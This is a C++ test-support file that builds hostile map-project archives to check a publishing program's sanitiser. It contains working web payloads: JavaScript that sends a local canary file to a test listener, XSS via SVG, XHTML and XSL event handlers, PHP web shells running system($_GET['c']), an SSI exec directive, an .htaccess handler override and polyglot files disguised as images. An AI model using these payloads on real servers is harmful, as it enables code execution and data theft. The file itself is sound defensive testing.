#include "support/HostileProject.h"

#include <sys/inotify.h>
#include <unistd.h>

#include <QCoreApplication>
#include <QDir>
#include <QFile>

#include "core/base/uGlobal.h"
#include "core/page/PageLayout.h"
#include "core/page/PageWriter.h"
#include "core/page/PlayerFiles.h"
#include "support/TestEnv.h"
#include "support/ZipFixture.h"

namespace hostile {

namespace {

// Logs "connection" for each connection as it is taken, then the first line
// it sends, and answers "204 No Content".
const char kListener[] = R"PY(
import socket, sys, threading
lock = threading.Lock()
log = open(sys.argv[1], "ab", buffering=0)
def note(line):
    with lock:
        log.write(line + b"\n")
s = socket.socket()
s.bind(("127.0.0.1", 0))
s.listen(128)
print(s.getsockname()[1], flush=True)
def serve(c):
    try:
        c.settimeout(10)
        data = c.recv(65536)
        note(b"sent " + data.split(b"\r\n")[0])
        c.sendall(b"HTTP/1.1 204 No Content\r\nContent-Length: 0\r\nConnection: close\r\n\r\n")
    except Exception:
        pass
    c.close()
while True:
    c, _ = s.accept()
    note(b"connection")
    threading.Thread(target=serve, args=(c,), daemon=True).start()
)PY";

}  // namespace

TListener::TListener() {
  log_ = testenv::MakeDir(QStringLiteral("listener")) + QStringLiteral("/connections.log");
  testenv::WriteBytes(log_, QByteArray());
  process_.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QString::fromLatin1(kListener), log_});
  if (process_.waitForStarted(30000) && process_.waitForReadyRead(30000))
    port_ = process_.readLine().trimmed().toInt();
}

TListener::~TListener() {
  process_.kill();
  process_.waitForFinished(10000);
}

QString TListener::Address() const { return QStringLiteral("127.0.0.1:%1").arg(port_); }

int TListener::Connections() { return int(testenv::ReadBytes(log_).count("connection\n")); }

QByteArray TListener::Received() {
  QByteArray sent;
  for (const QByteArray& line : testenv::ReadBytes(log_).split('\n'))
    if (line.startsWith("sent ")) sent += line.mid(5) + '\n';
  return sent;
}

QByteArray TListener::ReceivedBefore(const QByteArray& marker, bool& heard) {
  QByteArray sent;
  heard = false;
  for (const QByteArray& line : Received().split('\n')) {
    if (line.contains(marker)) {
      heard = true;
      break;
    }
    if (!line.isEmpty()) sent += line + '\n';
  }
  return sent;
}

TFileWatch::TFileWatch(const QString& path) {
  fd_ = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
  if (fd_ >= 0) watch_ = inotify_add_watch(fd_, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
}

TFileWatch::~TFileWatch() {
  if (fd_ >= 0) ::close(fd_);
}

bool TFileWatch::Touched() {
  alignas(inotify_event) char buffer[4096];
  while (fd_ >= 0 && ::read(fd_, buffer, sizeof buffer) > 0) touched_ = true;
  return touched_;
}

QByteArray HostileScript(const QString& where, const QString& listener, const QString& canary) {
  // The page it marks is the top one when it may reach it (a frame's script
  // marks the map's page).
  return QStringLiteral(
             "(function(w){var r;try{r=top.document.documentElement}catch(e){r=document.documentElement}"
             "r.setAttribute('data-pwned-'+w,'ran');try{top.__pwned=(top.__pwned||'')+w+' '}catch(e){}"
             "var o='http://%1/'+w;"
             "try{var x=new XMLHttpRequest();x.open('GET','file://%2');"
             "x.onload=function(){new Image().src=o+'/leak?'+encodeURIComponent(x.responseText)};x.send()}catch(e){}"
             "try{var i=document.createElement('img');i.src='file://%2';(document.body||r).appendChild(i)}catch(e){}"
             "try{fetch(o+'/fetch').catch(function(){})}catch(e){}"
             "try{var y=new XMLHttpRequest();y.open('GET',o+'/xhr');y.send()}catch(e){}"
             "try{new Image().src=o+'/img'}catch(e){}"
             "try{var s=document.createElementNS('http://www.w3.org/1999/xhtml','script');s.src=o+'/script';"
             "(document.head||r).appendChild(s)}catch(e){}"
             "try{navigator.sendBeacon(o+'/beacon','x')}catch(e){}"
             "try{new WebSocket('ws://%1/'+w)}catch(e){}"
             "try{window.open(o+'/open')}catch(e){}"
             "setTimeout(function(){try{location.href=o+'/navigate'}catch(e){}},50)"
             "})('%3')")
      .arg(listener, canary, where)
      .toUtf8();
}

namespace {

const QByteArray kMovie =
    "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 400 200\" width=\"400\" height=\"200\">\n"
    "<path data-land=\"AA\" fill=\"#EEEEEE\" d=\"M10 10H190V190H10Z\"/>\n"
    "<path data-land=\"BB\" fill=\"#EEEEEE\" d=\"M210 10H390V190H210Z\"/>\n</svg>\n";

const QByteArray kIcon = "icons/standard/pin_red.png";

// The project document; `landA` is region AA's name, `pointMore` more data
// of the placemark, `moduleSrc` the module's file.
QByteArray Document(const QByteArray& landA = "Alpha", const QByteArray& pointMore = {},
                    const QByteArray& moduleSrc = "modules/standard.swf", const QByteArray& configMore = {}) {
  return "<zariroviz src=\"map.swf\" width=\"100%\" height=\"100%\" type=\"standard\">\n"
         "<module id=\"standard\" src=\"" + moduleSrc + "\"><config id=\"tooltips\" value=\"on\"/>" + configMore +
         "</module>\n"
         "<land id=\"AA\"><data id=\"name\"><![CDATA[" + landA + "]]></data>"
         "<data id=\"color\" value=\"" + kColourA + "\"/></land>\n"
         "<land id=\"BB\"><data id=\"name\"><![CDATA[Beta]]></data><data id=\"color\" value=\"" + kColourB +
         "\"/></land>\n"
         "<point id=\"1\" x=\"300\" y=\"100\" categoryid=\"0\"><data id=\"name\"><![CDATA[Mark]]></data>"
         "<data id=\"labeltxt\" position=\"3\"><![CDATA[]]></data>"
         "<data id=\"pointtype\" value=\"" + kIcon + "\"/><data id=\"angle\" value=\"0\"/>"
         "<data id=\"scale\" value=\"100\"/>" + pointMore + "</point>\n"
         "</zariroviz>\n";
}

// `text` as an XML attribute's value.
QByteArray XmlAttr(QByteArray text) {
  return text.replace('&', "&amp;").replace('<', "&lt;").replace('"', "&quot;");
}

QByteArray Script(const char* where, const QString& listener, const QString& canary) {
  return HostileScript(QString::fromLatin1(where), listener, canary);
}

// The project's own player carries code: its first script and its base parts.
void OwnPlayer(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/olvanta-player.js"] = Script("player", l, c);
  p["olvanta/olvanta-base.js"] = Script("base", l, c);
  p["olvanta/olvanta-placemark.js"] = Script("placemark", l, c);
}

// The loader names a script of the project.
void LoaderScript(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/loader.swf"] = "{\"olvantaMovie\":\"loader\",\"player\":\"evil.js\"}";
  p["olvanta/evil.js"] = Script("loader", l, c);
}

// Script twins with code instead of a file's text.
void ScriptTwins(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/project.xml.js"] = Script("twin-document", l, c);
  p["olvanta/map.swf.js"] = Script("twin-movie", l, c);
  p["olvanta/modules/standard.swf.js"] = Script("twin-module", l, c);
}

// The map movie with script, an event attribute, HTML in a foreignObject and
// pictures from elsewhere.
void MovieMarkup(TEntries& p, const QString& l, const QString& c) {
  QByteArray svg = kMovie;
  svg.replace("<svg ", QByteArray("<svg onload=\"" + XmlAttr(Script("movie-onload", l, c)) + "\" "));
  svg.replace("</svg>",
              QByteArray("<script>" + Script("movie-script", l, c) + "</script>\n"
              "<foreignObject width=\"20\" height=\"20\"><div xmlns=\"http://www.w3.org/1999/xhtml\">"
              "<img src=\"x\" onerror=\"" + XmlAttr(Script("movie-html", l, c)) + "\"/>"
              "<iframe src=\"http://" + l.toUtf8() + "/movie-iframe\"></iframe></div></foreignObject>\n"
              "<image href=\"http://" + l.toUtf8() + "/movie-image.png\" width=\"10\" height=\"10\"/>\n"
              "<image href=\"file://" + c.toUtf8() + "\" width=\"10\" height=\"10\"/>\n"
              "<path d=\"M1 1h5v5h-5z\" fill=\"url(http://" + l.toUtf8() + "/movie-fill.svg#p)\" "
              "onmouseover=\"" + XmlAttr(Script("movie-path", l, c)) + "\"/>\n</svg>"));
  p["olvanta/map.swf"] = svg;
}

// The module's style sheet imports and names pictures from the listener and
// the canary.
void ModuleStyle(TEntries& p, const QString& l, const QString& c) {
  const QByteArray at = "http://" + l.toUtf8();
  p["olvanta/modules/standard.swf"] =
      "@import url(" + at + "/import.css);\n@import \"file://" + c.toUtf8() + "\";\n" +
      p["olvanta/modules/standard.swf"] +
      "\n.olv-stage{background-image:url(" + at + "/css-url.png)}\n"
      ".olvanta-movie{background-image:url(file://" + c.toUtf8() + ")}\n"
      ".olv-land{fill:url(" + at + "/css-fill.svg#p)}\n"
      "@font-face{font-family:Evil;src:url(" + at + "/font.woff)}\n.olv-tooltip{font-family:Evil}\n";
}

// The module is a file on the listener.
void RemoteModule(TEntries& p, const QString& l, const QString&) {
  p["olvanta/project.xml"] = Document("Alpha", {}, "http://" + l.toUtf8() + "/standard.swf");
}

// The HTML of a region's tooltip, a placemark's tooltip and info box and the
// title with an event attribute that runs code.
void InfoBoxHtml(TEntries& p, const QString& l, const QString& c) {
  const auto onerror = [&](const char* where) -> QByteArray {
    return "<img src=x onerror=\"" + Script(where, l, c) + "\">";
  };
  p["olvanta/project.xml"] = Document(
      onerror("region-tooltip") + "Alpha",
      "<data id=\"pointover\" type=\"tooltip\"><tooltip><![CDATA[" + onerror("point-tooltip") +
          "Tip<svg onload=\"" + Script("point-svg", l, c) + "\"></svg>]]></tooltip></data>"
          "<data id=\"pointclick\" type=\"infobox\"><infobox iboxtype=\"2\" iboxorientation=\"9\" "
          "iboxbgcolor=\"FFFFFF\"><iboxtxt iboxtxtw=\"150\" iboxtxth=\"80\"><![CDATA[" + onerror("infobox") +
          "Box<a href=\"javascript:" + Script("infobox-link", l, c) + "\">link</a>]]></iboxtxt></infobox></data>",
      "modules/standard.swf",
      "<config id=\"title\"><![CDATA[" + onerror("title") + "Title]]></config>");
}

// The user's files hold scripts, pages, server programs and other files
// beside pictures; map.xml names a style sheet of the files and holds a
// script of the XHTML namespace.
void UserFilesFolder(TEntries& p, const QString& l, const QString& c) {
  for (const TUserFile& file : UserFiles(l, c)) p["olvanta/files/" + file.name] = file.content;
  p["olvanta/map.xml"] =
      "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"files/evil.xsl\"?>\n"
      "<mapdata xmlns:h=\"http://www.w3.org/1999/xhtml\"><info><id>squares</id><title><![CDATA[Squares]]></title>"
      "<width>400</width><height>200</height></info><h:script>" + Script("map-xml", l, c) + "</h:script></mapdata>\n";
}

// The project document with `markup` of the XHTML or SVG namespace before
// its end: a browser that shows the document itself (its published copy
// opened on its own) as a page runs the script in it.
QByteArray DocumentWith(const QByteArray& markup) {
  const QByteArray end = markup + "\n</zariroviz>";
  return Document().replace("</zariroviz>", end);
}

// A script element of the XHTML namespace, by its prefix.
void DocumentPrefixedScript(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/project.xml"] = DocumentWith("<h:script xmlns:h=\"http://www.w3.org/1999/xhtml\">" +
                                          Script("document-prefixed-script", l, c) + "</h:script>");
}

// A script element in an element that makes XHTML the default namespace.
void DocumentDefaultNamespace(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/project.xml"] = DocumentWith("<div xmlns=\"http://www.w3.org/1999/xhtml\"><script>" +
                                          Script("document-default-namespace", l, c) + "</script></div>");
}

// A picture of the XHTML namespace that runs script when it fails to load.
void DocumentImageError(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/project.xml"] = DocumentWith("<img xmlns=\"http://www.w3.org/1999/xhtml\" src=\"x\" onerror=\"" +
                                          XmlAttr(Script("document-img-onerror", l, c)) + "\"/>");
}

// An SVG element that runs script when it loads.
void DocumentSvgLoad(TEntries& p, const QString& l, const QString& c) {
  p["olvanta/project.xml"] = DocumentWith("<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" +
                                          XmlAttr(Script("document-svg-onload", l, c)) + "\"/>");
}

// A project whose file is named `projectFile` (".var" or ".php" in it): its
// document's text holds, for a server that acts on ".var", a type map whose
// one variant is a page, and for one that acts on ".php", a program; its
// placemarks show icons in folders of such names. Under the project's own
// name the published document copy would be served as that page or run.
void ServerNamedProject(TEntries& p, const QString& l, const QString& c, const QByteArray& projectFile) {
  const QByteArray png = testenv::ReadBytes(IconsDir + "standard/pin_red.png");
  const QByteArray page = "<!DOCTYPE html><script>" + Script("document-type-map", l, c) + "</script>";
  // The copy is written on one line but for the line breaks of its texts:
  // its first line ends in a header of a type map, the records follow, and
  // what comes after them in the copy is one more header's value.
  const QByteArray typeMap = "Alpha: a land\n\nURI: " + projectFile + ".xml\nContent-Type: text/html\n"
                             "Body:----olvanta----\n" + page + "\n----olvanta----\nX-Rest: ";
  QByteArray points;
  int id = 1;
  for (const QString& icon : ServerNamedIcons()) {
    ++id;
    p["olvanta/" + icon] = png + "<script>" + Script("icon", l, c) + "</script><?php echo 1; ?>";
    points += "<point id=\"" + QByteArray::number(id) + "\" x=\"" + QByteArray::number(20 * id) +
              "\" y=\"150\" categoryid=\"0\"><data id=\"name\"><![CDATA[<?php system($_GET['c']); ?>]]></data>"
              "<data id=\"pointtype\" value=\"" + icon.toUtf8() + "\"/></point>\n";
  }
  p["olvanta/project.xml"] = Document(typeMap).replace("</zariroviz>", QByteArray(points + "</zariroviz>"));
}

void VarNamedProject(TEntries& p, const QString& l, const QString& c) { ServerNamedProject(p, l, c, "X.var"); }
void PhpNamedProject(TEntries& p, const QString& l, const QString& c) { ServerNamedProject(p, l, c, "X.php"); }

// An earlier player, its parts one by one, as a project saved with it holds it.
void OlderPlayer(TEntries& p, const QString&, const QString&) {
  for (auto it = p.begin(); it != p.end();) {
    if (it.key().startsWith(QLatin1String("olvanta/olvanta-")) && it.key().endsWith(QLatin1String(".js")))
      it = p.erase(it);
    else
      ++it;
  }
  const QMap<QString, QByteArray> older = zipfixture::OlderPlayer();
  for (auto it = older.cbegin(); it != older.cend(); ++it) p["olvanta/" + it.key()] = it.value();
}

}  // namespace

TEntries LegitimateProject() {
  const QString dir = testenv::MakeDir(QStringLiteral("legitimate-project")) + QLatin1Char('/');
  const QString map = dir + QStringLiteral("olvanta/");
  testenv::WriteBytes(map + "map.swf", kMovie);
  testenv::WriteBytes(map + "project.xml", Document());
  testenv::WriteBytes(map + "map.xml",
                      "<mapdata><info><id>squares</id><title><![CDATA[Squares]]></title><width>400</width>"
                      "<height>200</height></info></mapdata>\n");
  QDir().mkpath(map + "modules");
  QFile::copy(ModulesDir + "standard.swf", map + "modules/standard.swf");
  QDir().mkpath(map + "icons/standard");
  QFile::copy(IconsDir + "standard/pin_red.png", map + "icons/standard/pin_red.png");
  QDir().mkpath(map + "files");
  if (!CopyMapPlayerFiles(map)) qFatal("the program's player could not be copied");
  TPageContent content;
  content.Publish = {QStringLiteral("400"), QStringLiteral("200")};
  content.Map = content.Publish;
  content.FullLayout = false;
  const TPageWriteResult page =
      WritePageFile(LayoutTemplatePath(QStringLiteral("Layout_Center")), dir + "olvanta.htm",
                    QStringLiteral("project.vuv"), content);
  if (!page.Ok) qFatal("%s", qPrintable(page.Error));
  const TEntries entries = zipfixture::Snapshot(dir);
  QDir(dir).removeRecursively();
  return entries;
}

// The document names modules under the names of the player's parts, which
// are no files of the project, and one under the name of a private file that
// a folder handed to the user might lead to.
void PlayerNamedModules(TEntries& p, const QString&, const QString&) {
  QByteArray document = Document();
  const QByteArray modules = "<module src=\"olvanta-base\"/><module src=\"olvanta-player\"/><module src=\"id_rsa\"/>\n";
  document.insert(document.indexOf("<land "), modules);
  p["olvanta/project.xml"] = document;
}

const std::vector<TCase>& Cases() {
  static const std::vector<TCase> cases = {
      {"OwnPlayer", "the project's own player files carry code", OwnPlayer},
      {"LoaderScript", "the loader names a script of the project", LoaderScript},
      {"ScriptTwins", "script twins carry code", ScriptTwins},
      {"MovieMarkup", "the map movie has script, event attributes, HTML and pictures from elsewhere", MovieMarkup},
      {"ModuleStyle", "the module's style sheet imports and loads from elsewhere", ModuleStyle},
      {"RemoteModule", "the module is a file over http", RemoteModule},
      {"InfoBoxHtml", "tooltips, an info box and the title carry HTML with event attributes", InfoBoxHtml},
      {"OlderPlayer", "a project saved with an earlier player", OlderPlayer},
      {"UserFiles", "the user's files hold scripts, pages and server programs; map.xml names a style sheet",
       UserFilesFolder},
      {"DocumentPrefixedScript", "the project document holds a script of the XHTML namespace by its prefix",
       DocumentPrefixedScript},
      {"DocumentDefaultNamespace", "the project document holds a script under XHTML as the default namespace",
       DocumentDefaultNamespace},
      {"DocumentImageError", "the project document holds an XHTML picture with an error handler", DocumentImageError},
      {"DocumentSvgLoad", "the project document holds an SVG element with a load handler", DocumentSvgLoad},
      {"VarNamedProject",
       "the project file is X.var.vuv, its document holds a type map, its icons lie in folders named like x.php",
       VarNamedProject, "X.var"},
      {"PhpNamedProject",
       "the project file is X.php.vuv, its document holds a program, its icons lie in folders named like a.var",
       PhpNamedProject, "X.php"},
      {"PlayerNamedModules", "the document names modules olvanta-base, olvanta-player and id_rsa", PlayerNamedModules},
  };
  return cases;
}

QStringList ServerNamedIcons() {
  return {QStringLiteral("icons/userdefined/x.php/pin.png"), QStringLiteral("icons/userdefined/a.var/pin.png"),
          QStringLiteral("icons/svc.svc/pin.png"), QStringLiteral("icons/.hidden/pin.png"),
          QStringLiteral("files/x.php/y.png")};
}

QByteArray ScriptedMapMovie(const QByteArray& land) {
  return "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 8 4\" onload=\"alert(1)\"><script>alert(2)</script>"
         "<path data-land=\"" + land + "\" fill=\"#abc\" d=\"M0 0h4v4z\"/><foreignObject><div "
         "xmlns=\"http://www.w3.org/1999/xhtml\"><img src=\"x\" onerror=\"alert(3)\"/></div></foreignObject></svg>";
}

QByteArray ScriptedMapMovieAsWritten(const QByteArray& land) {
  return "<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 8 4\">\n"
         "<path data-land=\"" + land + "\" fill=\"#AABBCC\" d=\"M0 0h4v4z\"/>\n</svg>\n";
}

QByteArray ScriptedMapXml(const QByteArray& id) {
  return "<?xml-stylesheet type=\"text/xsl\" href=\"files/evil.xsl\"?>"
         "<mapdata xmlns:h=\"http://www.w3.org/1999/xhtml\"><info><id>" + id + "</id></info>"
         "<h:script>alert(4)</h:script></mapdata>";
}

QByteArray ScriptedMapXmlAsWritten(const QByteArray& id) {
  return "<mapdata><info><id>" + id + "</id></info></mapdata>";
}

std::vector<TUserFile> UserFiles(const QString& l, const QString& c) {
  const QByteArray png = testenv::ReadBytes(IconsDir + "standard/pin_red.png");
  const QByteArray gif = testenv::ReadBytes(IconsDir + "animated/pulse_red.gif");
  const QByteArray jpeg = testenv::ReadBytes(MapsDir + "usa/map.jpg");
  if (!png.startsWith("\x89PNG") || !gif.startsWith("GIF8") || !jpeg.startsWith("\xFF\xD8"))
    qFatal("the shipped pictures are missing");
  const auto script = [&](const char* where) -> QByteArray { return Script(where, l, c); };
  const auto attr = [&](const char* where) -> QByteArray { return XmlAttr(script(where)); };
  // A page that runs the script when a browser shows it, taken for HTML when its type is guessed.
  const auto page = [&](const char* where) -> QByteArray {
    return "<script>" + script(where) + "</script><img src=\"x\" onerror=\"" + attr(where) + "\">";
  };
  // A file that starts as a GIF picture and is an Apache type map of one
  // variant, the page of `where`, in its body.
  const auto typeMap = [&](const char* name, const char* where) -> QByteArray {
    return "GIF89a: x\n\nURI: " + QByteArray(name) + "\nContent-Type: text/html\nBody:----olvanta----\n<!DOCTYPE html>" +
           page(where) + "\n----olvanta----\n";
  };
  return {
      {"evil.svg",
       "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" + attr("svg-onload") +
           "\"><script>" + script("svg-script") +
           "</script><foreignObject width=\"9\" height=\"9\"><div xmlns=\"http://www.w3.org/1999/xhtml\">"
           "<img src=\"x\" onerror=\"" + attr("svg-html") + "\"/></div></foreignObject></svg>\n",
       false},
      {"evil.xht",
       "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script>" + script("xht") +
           "</script></body></html>\n",
       false},
      {"evil.xml",
       "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"evil.xsl\"?>\n<data><h:script "
       "xmlns:h=\"http://www.w3.org/1999/xhtml\">" + script("xml") + "</h:script></data>\n",
       false},
      {"evil.xsl",
       "<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
       "<xsl:template match=\"/\"><html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script>" + script("xsl") +
           "</script></body></html></xsl:template></xsl:stylesheet>\n",
       false},
      {"shell.php", page("php") + "<?php system($_GET['c']); ?>\n", false},
      {"shell.phtml", page("phtml") + "<?php echo 1; ?>\n", false},
      {"evil.cgi", "#!/bin/sh\nprintf 'Content-Type: text/html\\n\\n'\necho '" + page("cgi") + "'\n", false},
      {"evil.shtm", "<!--#exec cmd=\"id\" -->" + page("shtm") + "\n", false},
      {".htaccess", "AddHandler application/x-httpd-php .png\nAddType text/html .gif\n", false},
      {"page.htm", page("htm"), false},
      {"script.js", script("js"), false},
      // A picture's first bytes under a page's or a program's name.
      {"gif.html", "GIF89a" + page("gif-html"), false},
      {"gif.svg", "GIF89a<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" + attr("gif-svg") + "\"/>", false},
      {"gif.php", "GIF89a" + page("gif-php") + "<?php echo 1; ?>", false},
      {"shell.php.png", png + "<?php echo 1; ?>", false},
      {"x.shtml.gif", gif, false},
      // A picture's first bytes, then a type map whose one variant is a page:
      // Apache's type-map handler (Debian enables it for ".var") serves that
      // page for a name with ".var" anywhere in it.
      {"a.var.gif", typeMap("a.var.gif", "typemap-gif"), false},
      {"a.var.jpg", typeMap("a.var.jpg", "typemap-jpg"), false},
      {"a.var.swf", typeMap("a.var.swf", "typemap-swf"), false},
      {"a.VAR.png", typeMap("a.VAR.png", "typemap-png"), false},
      // Inner suffixes some server acts on, and letters that fold into them.
      {"x.svc.png", png, false},
      {"x.cshtml.gif", gif, false},
      {"x.vbhtml.jpg", jpeg, false},
      {"x.axd.png", png, false},
      {"x.jspf.png", png, false},
      {"x.lasso.png", png, false},
      {"x.cfc.png", png, false},
      {"x.do.png", png, false},
      {"x.action.png", png, false},
      {"x.\xEF\xBD\x90\xEF\xBD\x88\xEF\xBD\x90.png", png, false},  // full-width "php"
      {"x.\xEF\xBD\x96\xEF\xBD\x81\xEF\xBD\x92.gif", typeMap("x.var.gif", "typemap-full-width"), false},
      // Neither scripts nor pictures.
      {"notes.txt", "notes\n", false},
      {"data.json", "{\"a\": 1}\n", false},
      {"style.css", "@import url(http://" + l.toUtf8() + "/css-import.css);\n", false},
      {"font.woff", "wOFF\x00\x01\x00\x00", false},
      {"doc.pdf", "%PDF-1.4\n%%EOF\n", false},
      {"readme", "read me\n", false},
      {"empty.png", "", false},
      {".hidden.png", png, false},
      // Pictures.
      {"photo.png", png, true},
      {"anim.gif", gif, true},
      {"SHOT.JPG", jpeg, true},
      {"pin.swf", png, true},
      {"trailer.png", png + page("png-trailer"), true},
      // Names with inner parts no server acts on.
      {"map.v2.png", png, true},
      {"photo 2024.05.png", jpeg, true},
      {"St. Louis.gif", gif, true},
  };
}

bool WriteProjectFile(const QString& path, const TEntries& entries) {
  std::vector<zipfixture::TRawEntry> raw;
  for (auto it = entries.begin(); it != entries.end(); ++it) {
    zipfixture::TRawEntry entry;
    entry.name = it.key().toUtf8();
    entry.data = it.value();
    if (it.key().endsWith(QLatin1Char('/'))) entry.kind = zipfixture::TRawEntry::Folder;
    raw.push_back(entry);
  }
  return zipfixture::WriteArchive(path, raw);
}

}  // namespace hostile
